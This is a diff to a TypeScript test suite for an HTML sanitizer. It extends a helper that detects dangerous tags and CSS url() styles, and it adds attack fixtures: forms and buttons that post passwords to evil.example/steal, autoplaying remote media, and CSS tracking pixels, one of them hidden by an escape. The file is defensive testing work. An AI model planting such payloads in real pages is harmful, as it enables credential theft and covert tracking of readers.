@@ -29,6 +29,8 @@ function dangerousParts(doc: Document): string[] {
   for (const element of Array.from(doc.body.querySelectorAll('*'))) {
     const tag = element.tagName.toLowerCase();
     if (['script', 'svg', 'math', 'object', 'embed', 'base', 'meta', 'link'].includes(tag)) found.push(tag);
+    if (['form', 'input', 'button', 'select', 'option', 'textarea', 'audio', 'video', 'source', 'track'].includes(tag)) found.push(tag);
+    if (/url|image-set|@import|\\/i.test(element.getAttribute('style') ?? '')) found.push(`${tag}[style=${element.getAttribute('style')}]`);
     for (const attribute of Array.from(element.attributes)) {
       const name = attribute.name.toLowerCase();
       const value = attribute.value.replace(/[^\x21-\x7e]/g, '').toLowerCase();
@@ -80,6 +82,17 @@ describe('sanitizeHtml', () => {
     ['iframe data src', '<p>kept</p><iframe src="data:text/html,<script>parent.ran=true</script>"></iframe>'],
     ['srcdoc iframe', '<p>kept</p><iframe srcdoc="<script>parent.ran=true</script>"></iframe>'],
     ['iframe without src', '<p>kept</p><iframe></iframe>'],
+    ['password form', '<form action="https://evil.example/steal" method="post"><p>kept</p><input type="password" name="p"><input type="submit"></form>'],
+    ['input outside a form', '<p>kept</p><input type="password" form="f" autofocus>'],
+    ['button with formaction', '<p>kept</p><button formaction="https://evil.example/steal">Log in</button>'],
+    ['select and textarea', '<p>kept</p><select name="s"><option>a</option></select><textarea name="t">x</textarea>'],
+    ['remote audio', '<p>kept</p><audio src="https://evil.example/track.mp3" autoplay></audio>'],
+    ['remote video with sources', '<p>kept</p><video autoplay poster="https://evil.example/p.jpg"><source src="https://evil.example/v.mp4"><track src="https://evil.example/t.vtt"></video>'],
+    ['style url', '<p style="background: url(https://evil.example/pixel)">kept</p>'],
+    ['style url among harmless declarations', '<p style="color: red; background-image: url(\'https://evil.example/p\')">kept</p>'],
+    ['style image-set', '<p style="background-image: image-set(\'https://evil.example/p\' 1x)">kept</p>'],
+    ['style url hidden by an escape', '<p style="background: u\\72l(https://evil.example/p)">kept</p>'],
+    ['style list image', '<ul><li style="list-style-image: URL(https://evil.example/p)">kept</li></ul>'],
   ];
 
   it.each(attacks)('%s: the text survives and nothing runs', (_name, attack) => {
@@ -102,7 +115,8 @@ describe('sanitizeHtml', () => {
       '<h2>Title</h2><p>A <strong>bold</strong> and <em>quiet</em> <a href="https://vorelan.af/en/a">link</a>.</p>' +
       '<ul><li>one</li></ul><blockquote>quote</blockquote>' +
       '<img src="https://vorelan.af/sites/default/files/a.jpg" alt="A picture" width="300" height="200">' +
-      '<table><tbody><tr><td>cell</td></tr></tbody></table><p dir="rtl">د افغانستان خبرونه</p>';
+      '<table><tbody><tr><td>cell</td></tr></tbody></table><p dir="rtl">د افغانستان خبرونه</p>' +
+      '<p class="styled" style="color: red; background: url(https://evil.example/p)">styled</p>';
     const doc = render(clean(body)).window.document;
     expect(doc.querySelector('h2')?.textContent).toBe('Title');
     expect(doc.querySelector('strong')?.textContent).toBe('bold');
@@ -111,6 +125,8 @@ describe('sanitizeHtml', () => {
     expect(doc.querySelector('img')?.getAttribute('width')).toBe('300');
     expect(doc.querySelector('td')?.textContent).toBe('cell');
     expect(doc.querySelector('p[dir="rtl"]')?.textContent).toBe('د افغانستان خبرونه');
+    // Only the declaration that fetches goes.
+    expect(doc.querySelector<HTMLElement>('p.styled')?.style.color).toBe('red');
   });
 
   it('keeps the video player frame and strips what could give it other content or a target name', () => {
